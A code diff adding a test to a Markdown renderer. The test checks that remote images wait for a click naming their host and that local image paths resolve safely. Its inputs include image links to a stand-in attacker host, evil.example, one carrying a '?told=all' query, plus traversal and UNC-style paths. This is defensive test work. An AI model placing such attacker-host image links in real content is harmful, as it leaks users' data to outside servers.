@@ -5,6 +5,7 @@ import { TooltipProvider } from '../../shared/Tooltip';
 import { isLocalPathText, MarkdownContent, type MarkdownContentProps } from '../MarkdownContent';
 import { elements } from './elements';
 import { linkTarget } from './link-target';
+import { pathBeside } from './picture-source';
 import { pipelineFor } from './pipeline';
 import { splitBlocks } from './split-blocks';
 
@@ -141,6 +142,22 @@ test('links to local files of every system are kept; an absent text draws nothin
   ]);
   expect([undefined, null, ''].map((text) => draw({ text }))).toEqual(['', '', '']);
   expect(draw({ text: 42 })).toContain('<p>42</p>');
+});
+
+test('a picture from elsewhere waits for a click that names its host', () => {
+  const html = draw({ text: '![a](https://evil.example/?told=all) <img src="//evil.example/x"> ![c](./c.png)' });
+  expect(html).not.toContain('<img');
+  expect(html).toContain('Show picture from evil.example');
+  const file = { path: 'docs/de/plan.md' };
+  expect(
+    ['c.png', './a%20b.png?raw=1', '../x/c.png', '../../../c.png', '/srv/c.png'].map((src) => pathBeside(file, src)),
+  ).toEqual(['docs/de/c.png', 'docs/de/a b.png', 'docs/x/c.png', '../c.png', '/srv/c.png']);
+  expect(['//host/x', 'file:///x', '\\\\host\\x', ''].map((src) => pathBeside(file, src))).toEqual([
+    null,
+    null,
+    null,
+    null,
+  ]);
 });
 
 test('no text holds up the page', () => {
